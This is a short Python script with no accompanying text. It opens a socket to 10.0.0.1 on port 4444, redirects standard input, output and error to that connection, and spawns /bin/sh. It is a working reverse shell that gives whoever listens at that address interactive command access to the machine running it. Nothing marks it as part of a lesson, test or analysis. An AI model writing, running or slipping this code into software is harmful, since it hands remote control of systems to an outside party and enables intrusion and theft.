import socket, os, pty
s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
s.connect(("10.0.0.1", 4444))
os.dup2(s.fileno(), 0)
os.dup2(s.fileno(), 1)
os.dup2(s.fileno(), 2)
pty.spawn("/bin/sh")
